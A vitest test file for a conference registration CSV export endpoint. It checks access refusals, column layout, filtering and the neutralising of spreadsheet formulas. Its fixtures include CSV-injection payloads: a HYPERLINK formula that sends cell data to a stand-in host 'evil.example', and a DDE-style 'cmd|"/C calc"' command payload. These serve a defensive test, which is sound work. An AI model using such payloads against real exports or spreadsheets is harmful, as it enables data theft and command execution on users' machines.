import { parse } from 'csv-parse/sync';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { REGISTRATION_DETAILS_KEYS as DETAILS_KEYS } from '@nuv/content/registration-details';
import { neutraliseFormula } from '../src/exports/registrationsCsv';
import { type TestServer, administrator, bearer, delegate, dialects, startServer } from './support/server';

const URL = '/api/exports/registrations.csv';

const details = (over: Record<string, unknown> = {}) => ({
  title: 'Dr',
  first_name: 'Zoë',
  last_name: 'Mwansa-Lungu',
  organisation: 'Hôpital Saint-Élie',
  profession: 'Ophthalmologist',
  mprc_number: 'MPRC/MD/7',
  is_member: true,
  membership_verification_status: 'unverified_claim',
  membership_dues_reference: 'TXN-DUES-1',
  membership_dues_proof: null,
  registration_category: 'Ophthalmologist',
  registration_amount: 'K2,500',
  transaction_id: 'TXN-001',
  payment_method: 'Mobile Money',
  attendance_mode: 'In-Person',
  registered_via: 'NUV Congress Mobile App',
  ...over,
});

describe.each(dialects)('registration export (%s)', (dialect) => {
  let s: TestServer;
  let admin: { token: string };
  let delegateToken: string;
  // Filled by `register`, keyed by the registrant's name, so setup can address a registration in a
  // URL and the tests can compare the `id` cell.
  const ids: Record<string, number> = {};

  // Signs up a new delegate and posts the registration under that account's own id and email. The
  // 201 check carries the response body as its message, so a refused setup request explains itself
  // instead of surfacing later as a wrong row count.
  const register = async (name: string, phone: string, d: Record<string, unknown>) => {
    const who = await delegate(s.app);
    const res = await s.app.inject({
      method: 'POST',
      url: '/api/registrations',
      headers: bearer(who.token),
      payload: {
        event_id: 5,
        account_id: who.id,
        name,
        email: who.email,
        phone,
        proof_file: null,
        details: d,
      },
    });
    expect(res.statusCode, res.body).toBe(201);
    ids[name] = res.json().id;
    return who;
  };

  beforeAll(async () => {
    s = await startServer(dialect);
    admin = await administrator(s.app);
    // The order of these three calls matters: the tests read this registration as `rows[0]` and
    // the next one as `rows[1]`.
    delegateToken = (await register('Dr Zoë Mwansa-Lungu', '+260 97 1234567', details())).token;
    // Formula text sits in a top-level column (name, phone) and inside the details
    // (`transaction_id`), so both sources of cells are covered.
    await register(
      '=HYPERLINK("http://evil.example/?x="&A1,"Open")',
      '-1+1',
      details({ transaction_id: '@SUM(A1)', referral: 'Friend' }),
    );
    await register(
      'Mr Pending Person',
      '0977 000 111',
      details({ transaction_id: 'MOMO-555', first_name: 'Pending' }),
    );
    await s.app.inject({
      method: 'POST',
      url: `/api/registrations/${ids['Dr Zoë Mwansa-Lungu']}/approve`,
      headers: bearer(admin.token),
    });
    await s.app.inject({
      method: 'POST',
      url: `/api/registrations/${ids['Mr Pending Person']}/reject`,
      headers: bearer(admin.token),
    });
  });
  afterAll(() => s.close());

  const exportCsv = (query = '') =>
    s.app.inject({ method: 'GET', url: `${URL}${query}`, headers: bearer(admin.token) });

  // The headers are functions because this table is built while tests are collected, before
  // `beforeAll` has set any token. Each refusal must come back as JSON with `success: false`, not
  // as a CSV.
  it.each([
    ['anonymous', () => ({}), 401, ''],
    ['a delegate', () => bearer(delegateToken), 403, ''],
    // Who asks is settled before the query: a delegate with a bad query still gets 403.
    ['a delegate with a bad query', () => bearer(delegateToken), 403, '?status=bogus'],
    ['an administrator with a bad status', () => bearer(admin.token), 400, '?status=bogus'],
    ['an administrator with an over-long search', () => bearer(admin.token), 400, `?q=${'x'.repeat(201)}`],
  ] as const)('refuses %s', async (_who, headers, status, query: string) => {
    const res = await s.app.inject({ method: 'GET', url: `${URL}${query}`, headers: headers() });
    expect(res.statusCode).toBe(status);
    expect(res.headers['content-type']).toMatch(/json/);
    expect(res.json().success).toBe(false);
  });

  it('writes UTF-8 with a byte-order mark, one row per registration, every details key as a column', async () => {
    const res = await exportCsv();
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(res.headers['content-disposition']).toMatch(
      /^attachment; filename="nuv-registrations-5-\d{4}-\d\d-\d\d\.csv"$/,
    );
    expect(res.rawPayload.subarray(0, 3)).toEqual(Buffer.from([0xef, 0xbb, 0xbf]));
    const [header, ...rows] = parse(res.rawPayload, { bom: true }) as string[][];
    expect(header).toEqual([
      'id',
      'name',
      'email',
      'phone',
      'status',
      'created_at',
      'checked_in_at',
      ...DETAILS_KEYS,
      'email_verified', // set by the server on every registration
      'referral', // a key outside the form's list still gets its column, after them
      'statement_line', // the statement line an approval rests on, and the amount it paid
      'amount_paid',
    ]);
    expect(rows).toHaveLength(3);
    const zoe = Object.fromEntries(header.map((h, i) => [h, rows[0][i]]));
    expect(zoe).toMatchObject({
      id: String(ids['Dr Zoë Mwansa-Lungu']),
      name: 'Dr Zoë Mwansa-Lungu',
      phone: '+260 97 1234567',
      status: 'approved',
      checked_in_at: '',
      first_name: 'Zoë',
      organisation: 'Hôpital Saint-Élie',
      is_member: 'true',
      membership_dues_proof: '',
      registration_amount: 'K2,500',
      referral: '',
    });
    expect(zoe.created_at).toMatch(/^\d{4}-\d\d-\d\d \d\d:\d\d:\d\d$/);
  });

  it('neutralises cells a spreadsheet would run, and leaves phone numbers and amounts alone', async () => {
    const [header, ...rows] = parse((await exportCsv()).rawPayload, { bom: true }) as string[][];
    const evil = Object.fromEntries(header.map((h, i) => [h, rows[1][i]]));
    expect(evil.name).toBe(`'=HYPERLINK("http://evil.example/?x="&A1,"Open")`);
    expect(evil.transaction_id).toBe(`'@SUM(A1)`);
    expect(evil.phone).toBe("'-1+1"); // a spreadsheet would show 0
    expect(evil.referral).toBe('Friend');
  });

  // A leading `+` or `-` alone does not decide: `-500` and a phone number with brackets and an
  // inner hyphen stay as they are, while `-2+3+cmd|A0` gets the apostrophe. A leading tab or
  // full-width equals sign counts as a formula start; an equals sign further in does not.
  it.each([
    ['+260 97 1234567', '+260 97 1234567'],
    ['-500', '-500'],
    ['+1 (555) 010-2000', '+1 (555) 010-2000'],
    ['=1+1', "'=1+1"],
    ['+cmd|"/C calc"!A0', `'+cmd|"/C calc"!A0`],
    ['-2+3+cmd|A0', "'-2+3+cmd|A0"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"],
    ['＝1+1', "'＝1+1"],
    ['Plain text = fine', 'Plain text = fine'],
  ])('neutraliseFormula(%j) is %j', (input, output) => {
    expect(neutraliseFormula(input)).toBe(output);
  });

  // The `confirmed` filter finds the registration whose status cell reads `approved`. All three
  // belong to event 5, so `event_id=4` gives no rows.
  it.each([
    ['?status=pending', ['=HYPERLINK("http://evil.example/?x="&A1,"Open")']],
    ['?status=confirmed', ['Dr Zoë Mwansa-Lungu']],
    ['?status=rejected', ['Mr Pending Person']],
    ['?q=momo-555', ['Mr Pending Person']], // transaction id, any letter case
    ['?q=%20ZOË%20', ['Dr Zoë Mwansa-Lungu']], // trimmed, accents folded by case only
    ['?q=scientific%20congress&status=confirmed', ['Dr Zoë Mwansa-Lungu']], // the event title
    ['?q=nobody-matches', []],
    ['?event_id=4', []],
  ])('exports only the filtered list for %s', async (query, names) => {
    const res = await exportCsv(query);
    expect(res.statusCode).toBe(200);
    const [header, ...rows] = parse(res.rawPayload, { bom: true }) as string[][];
    // A filter that matches nothing still answers 200 with the header row.
    expect(header[0]).toBe('id');
    // Drops the one apostrophe the export puts before a formula, so names compare as they were
    // registered.
    expect(rows.map((r) => r[1].replace(/^'/, ''))).toEqual(names);
  });
});
